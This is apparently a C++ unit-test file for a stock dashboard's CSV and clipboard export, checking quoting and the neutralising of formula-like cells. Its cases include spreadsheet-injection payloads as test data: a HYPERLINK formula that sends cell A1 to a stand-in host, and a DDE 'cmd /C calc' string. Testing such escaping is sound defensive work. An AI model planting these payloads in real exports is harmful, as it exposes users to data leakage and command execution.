// Copies and CSV files are written from the cell texts the rows paint.

#include "screens/alerts/alerts_page.h"
#include "screens/desktop/named_tables.h"
#include "screens/history/history_layer_panel.h"
#include "screens/history/history_period_panel.h"
#include "screens/history/review_records_panel.h"
#include "screens/pool/shadow_only_data_row.h"
#include "screens/report_snapshots.h"
#include "screens/table/spreadsheet_cell.h"
#include "screens/table/table_text.h"

#include <gtest/gtest.h>

namespace zorvane::screens {
namespace {

using namespace testing;

TEST(TableTextTest, CsvQuotesPerRfc4180WithBomAndCrlf) {
  table::TableText table;
  table.headings = {QStringLiteral("股票"), QStringLiteral("备注")};
  table.rows = {
      {QStringLiteral("平安银行"), QStringLiteral("plain")},
      {QStringLiteral("a,b"), QStringLiteral("say \"hi\"")},
      {QStringLiteral("两行\n文字"), QStringLiteral("cr\rhere")},
      {QString(), QStringLiteral("tab\tstays")},
  };
  const QByteArray expected = QByteArray("\xEF\xBB\xBF") +
                              QStringLiteral("股票,备注\r\n"
                                             "平安银行,plain\r\n"
                                             "\"a,b\",\"say \"\"hi\"\"\"\r\n"
                                             "\"两行\n文字\",\"cr\rhere\"\r\n"
                                             ",tab\tstays\r\n")
                                  .toUtf8();
  EXPECT_EQ(table.csv(), expected);

  table::TableText empty;
  empty.headings = {QStringLiteral("日期"), QStringLiteral("排名")};
  EXPECT_EQ(empty.csv(), QByteArray("\xEF\xBB\xBF") + QStringLiteral("日期,排名\r\n").toUtf8());
}

TEST(SpreadsheetCellTest, FormulasBecomeTextAndTheProgramsNumbersStayNumbers) {
  struct Case {
    const char* name;
    QString text;
    QString expected;
  };
  const Case cases[] = {
      {"hyperlink", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"),
       QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")")},
      {"at", QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
      {"plus formula", QStringLiteral("+1+cmd|' /C calc'!A0"), QStringLiteral("'+1+cmd|' /C calc'!A0")},
      {"minus formula", QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
      {"tab", QStringLiteral("\t=1"), QStringLiteral("'\t=1")},
      {"carriage return", QStringLiteral("\r=1"), QStringLiteral("'\r=1")},
      {"full-width equals", QStringLiteral("＝1+1"), QStringLiteral("'＝1+1")},
      {"full-width plus", QStringLiteral("＋1"), QStringLiteral("'＋1")},
      {"full-width minus", QStringLiteral("－1"), QStringLiteral("'－1")},
      {"full-width at", QStringLiteral("＠A1"), QStringLiteral("'＠A1")},
      {"negative percent", QStringLiteral("-1.23%"), QStringLiteral("-1.23%")},
      {"positive percent", QStringLiteral("+4.58%"), QStringLiteral("+4.58%")},
      {"negative decimal", QStringLiteral("-0.50"), QStringLiteral("-0.50")},
      {"negative integer", QStringLiteral("-3"), QStringLiteral("-3")},
      {"no value", QStringLiteral("-"), QStringLiteral("-")},
      {"sign without digits", QStringLiteral("-%"), QStringLiteral("'-%")},
      {"dot without fraction", QStringLiteral("-1."), QStringLiteral("'-1.")},
      {"exponent", QStringLiteral("-1e5"), QStringLiteral("'-1e5")},
      {"two percent signs", QStringLiteral("+5%%"), QStringLiteral("'+5%%")},
      {"full-width digits", QStringLiteral("-１"), QStringLiteral("'-１")},
      {"plain name", QStringLiteral("平安银行"), QStringLiteral("平安银行")},
      {"equals inside", QStringLiteral("a=b"), QStringLiteral("a=b")},
      {"code", QStringLiteral("600519"), QStringLiteral("600519")},
      {"empty", QString(), QString()},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(spreadsheetCell(c.text), c.expected) << c.name;
  }
}

TEST(TableTextTest, CopiesAndCsvCarryNoLiveFormula) {
  table::TableText table;
  table.headings = {QStringLiteral("股票"), QStringLiteral("收益")};
  table.rows = {{QStringLiteral("=HYPERLINK(\"http://x.example/\",\"点我\")"), QStringLiteral("-1.23%")},
                {QStringLiteral("@SUM(1+1)"), QStringLiteral("+4.58%")}};
  EXPECT_EQ(table.tabText(),
            QStringLiteral("股票\t收益\n"
                           "\"'=HYPERLINK(\"\"http://x.example/\"\",\"\"点我\"\")\"\t-1.23%\n"
                           "'@SUM(1+1)\t+4.58%\n"));
  EXPECT_EQ(table.rowTabText(1), QStringLiteral("股票\t收益\n'@SUM(1+1)\t+4.58%\n"));
  EXPECT_EQ(table.csv(), QByteArray("\xEF\xBB\xBF") +
                             QStringLiteral("股票,收益\r\n"
                                            "\"'=HYPERLINK(\"\"http://x.example/\"\",\"\"点我\"\")\",-1.23%\r\n"
                                            "'@SUM(1+1),+4.58%\r\n")
                                 .toUtf8());
}

TEST(TableTextTest, OnlyDeclaredFiguresKeepANumberTextUnescaped) {
  table::TableText table;
  table.headings = {QStringLiteral("名称"), QStringLiteral("涨跌幅"), QStringLiteral("备注")};
  table.addRow({table::TableCell::plain(QStringLiteral("+1")),
                table::TableCell::percent(QStringLiteral("+4.58%"), 4.58),
                table::TableCell::plain(QStringLiteral("-0.50"))});
  table.addRow({table::TableCell::plain(QStringLiteral("-")),
                table::TableCell::percent(QStringLiteral("-1.23%"), -1.23),
                table::TableCell::plain(QStringLiteral("平安"))});
  EXPECT_EQ(table.tabText(), QStringLiteral("名称\t涨跌幅\t备注\n'+1\t+4.58%\t'-0.50\n-\t-1.23%\t平安\n"));
  EXPECT_EQ(table.rowTabText(0), QStringLiteral("名称\t涨跌幅\t备注\n'+1\t+4.58%\t'-0.50\n"));
  EXPECT_EQ(table.csv(), QByteArray("\xEF\xBB\xBF") +
                             QStringLiteral("名称,涨跌幅,备注\r\n'+1,+4.58%,'-0.50\r\n-,-1.23%,平安\r\n").toUtf8());
}

TEST(TableTextTest, TabTextQuotesOnlyFieldsThatWouldSplitACell) {
  table::TableText table;
  table.headings = {QStringLiteral("A"), QStringLiteral("B")};
  table.rows = {{QStringLiteral("1,5"), QStringLiteral("x\ty")},
                {QStringLiteral("line\nbreak"), QStringLiteral("\"q\"")}};
  EXPECT_EQ(table.tabText(),
            QStringLiteral("A\tB\n1,5\t\"x\ty\"\n\"line\nbreak\"\t\"\"\"q\"\"\"\n"));
  EXPECT_EQ(table.rowTabText(0), QStringLiteral("A\tB\n1,5\t\"x\ty\"\n"));
}

TEST(TableTextTest, TablesGiveTheShownCellTexts) {
  snapshot::DashboardSnapshot snapshot = baseSnapshot();
  snapshot.shadowRows = {shadowRow("600001", "甲", 88.5, 10.2, 10.0, 10.5, 9.5),
                         shadowRow("000002", "乙", 0, 0)};
  snapshot.shadowRows[0].pctChange = -1.234;
  snapshot.positions = {holding("600001", "甲", 9.8), holding("300003", "丙", 5, "CLOSED")};
  snapshot.positions[0].hardStop = 9.1;
  snapshot.positions[0].note = "注意, \"回踩\"";

  const table::TableText pool = ShadowOnlyDataRow::tableText(snapshot, {1, 0});
  EXPECT_EQ(pool.headings.join(QLatin1Char('|')),
            QStringLiteral("排名|股票|代码|评分|现价|涨跌幅|参考买点|不追高|失效价|执行"));
  ASSERT_EQ(pool.rows.size(), 2u);
  EXPECT_EQ(pool.rows[0].join(QLatin1Char('|')), QStringLiteral("2|乙|000002|-|-|0.00%|-|-|-|观察"));
  EXPECT_EQ(pool.rows[1].join(QLatin1Char('|')),
            QStringLiteral("1|甲|600001|88.50|10.20|-1.23%|10.00|10.50|9.50|等回踩"));

  const table::TableText positions = AlertsPage::positionsText(snapshot);
  EXPECT_EQ(positions.headings.join(QLatin1Char('|')),
            QStringLiteral("股票|代码|买入价|止损|目标|影子状态|备注"));
  ASSERT_EQ(positions.rows.size(), 2u);
  EXPECT_EQ(positions.rows[0].join(QLatin1Char('|')),
            QStringLiteral("甲|600001|9.800|9.100|-|等回踩|注意, \"回踩\""));
  EXPECT_EQ(positions.rows[1].join(QLatin1Char('|')), QStringLiteral("丙|300003|5.000|-|-|未入影子池|已卖出"));

  // The empty statistics record: four period rows titled "-", no layers, no records.
  EXPECT_EQ(HistoryPeriodPanel::tableText(snapshot).rows.size(), 4u);
  EXPECT_EQ(HistoryPeriodPanel::tableText(snapshot).rows[0].join(QLatin1Char('|')),
            QStringLiteral("-|-|-|-|-|等待样本闭合"));
  EXPECT_TRUE(HistoryLayerPanel::tableText(snapshot).rows.empty());
  EXPECT_EQ(ReviewRecordsPanel::tableText(snapshot).csv(),
            QByteArray("\xEF\xBB\xBF") +
                QStringLiteral("日期,排名,股票,代码,评分,T+1,T+3,T+5,T+10,买点\r\n").toUtf8());
}

TEST(TableTextTest, NamesAreTheCommandLineTables) {
  EXPECT_EQ(NamedTables::names().join(QLatin1Char(' ')),
            QStringLiteral("shadow positions alerts alert-rules sell-advice watchlist periods layers "
                           "entry-groups skill records factors steps"));
  const snapshot::DashboardSnapshot snapshot = baseSnapshot();
  for (const QString& name : NamedTables::names()) {
    EXPECT_TRUE(NamedTables::byName(name.toStdString(), snapshot).has_value()) << name.toStdString();
  }
  EXPECT_FALSE(NamedTables::byName("Shadow", snapshot).has_value());
}

}  // namespace
}  // namespace zorvane::screens
